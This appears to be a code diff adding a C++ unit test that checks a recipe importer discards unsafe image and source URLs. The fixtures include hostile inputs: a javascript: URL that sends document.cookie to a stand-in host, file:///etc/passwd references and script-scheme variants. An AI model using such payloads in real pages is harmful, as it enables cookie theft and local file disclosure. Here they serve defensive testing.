@@ -4,8 +4,10 @@
 
 #include <fstream>
 #include <gtest/gtest.h>
+#include <optional>
 #include <sstream>
 #include <string>
+#include <vector>
 
 using namespace cuvo;
 
@@ -141,6 +143,70 @@ TEST(Parse, FieldFallbacks) {
         EXPECT_EQ(draft.title, c.title) << c.name;
         EXPECT_EQ(draft.summary, c.summary) << c.name;
         EXPECT_EQ(draft.publisher, c.publisher) << c.name;
+    }
+}
+
+TEST(Parse, KeepsOnlyWebAddressesAndTheRestOfTheRecipe) {
+    struct Case {
+        const char* name;
+        std::string head;
+        std::string url;
+        std::optional<std::string> image;
+        std::optional<std::string> source;
+    };
+    const std::string https = "https://h.example/pie";
+    auto recipe = [](const std::string& fields) {
+        return script(R"({"@type":"Recipe","name":"Pie","recipeIngredient":["1 apple"],)"
+                      R"("recipeInstructions":"Bake.")" +
+                      fields + "}");
+    };
+    auto ogImage = [](const std::string& content) {
+        return "<meta property=\"og:image\" content=\"" + content + "\">";
+    };
+    const Case cases[] = {
+        {"a local file", recipe(R"(,"image":"file:///etc/passwd")"), https, std::nullopt, https},
+        {"a script",
+         recipe(R"x(,"image":"javascript:fetch('https://evil.example/?c='+document.cookie)")x"),
+         https, std::nullopt, https},
+        {"a script in capitals, written as an entity",
+         recipe(R"x(,"image":{"url":"&#74;AVASCRIPT:alert(1)"})x"), https, std::nullopt, https},
+        {"inline data", recipe(R"(,"image":"data:image/svg+xml;base64,PHN2Zz4=")"), https,
+         std::nullopt, https},
+        {"a web scheme without a host", recipe(R"(,"image":"https:evil.jpg")"), https, std::nullopt,
+         https},
+        {"another scheme", recipe(R"(,"image":"ftp://h.example/pie.jpg")"), https, std::nullopt,
+         https},
+        {"a list goes on to its web address",
+         recipe(
+             R"(,"image":["data:image/gif;base64,R0lGODlh",{"url":"file:///x.jpg"},"/pie.jpg"])"),
+         https, "https://h.example/pie.jpg", https},
+        {"og:image stands in for a recipe image that is dropped",
+         recipe(R"(,"image":"file:///etc/passwd")") + ogImage("https://cdn.example/og.jpg"), https,
+         "https://cdn.example/og.jpg", https},
+        {"og:image is dropped too", recipe("") + ogImage("javascript:alert(1)"), https,
+         std::nullopt, https},
+        {"the recipe's own address never becomes the source",
+         recipe(R"x(,"url":"javascript:alert(1)","mainEntityOfPage":"file:///etc/passwd")x"), https,
+         std::nullopt, https},
+        {"a relative address resolved against an http page stays",
+         recipe(R"(,"image":"img/pie.jpg")"), "http://h.example/recipes/pie",
+         "http://h.example/recipes/img/pie.jpg", "http://h.example/recipes/pie"},
+        {"a scheme-relative address takes the page's",
+         recipe(R"(,"image":"//cdn.example/pie.jpg")"), https, "https://cdn.example/pie.jpg",
+         https},
+        {"a page read from a file keeps no address", recipe(R"(,"image":"/pie.jpg")"),
+         "file:///tmp/pie.html", std::nullopt, std::nullopt},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.name);
+        const model::RecipeDraft draft = web::RecipeImporter::parse(page(c.head), address(c.url));
+        EXPECT_EQ(draft.imageURL ? std::optional(draft.imageURL->absoluteString()) : std::nullopt,
+                  c.image);
+        EXPECT_EQ(draft.sourceURL ? std::optional(draft.sourceURL->absoluteString()) : std::nullopt,
+                  c.source);
+        EXPECT_EQ(draft.title, "Pie");
+        EXPECT_EQ(draft.ingredients, std::vector<std::string>{"1 apple"});
+        EXPECT_EQ(draft.steps.size(), 1u);
     }
 }
 
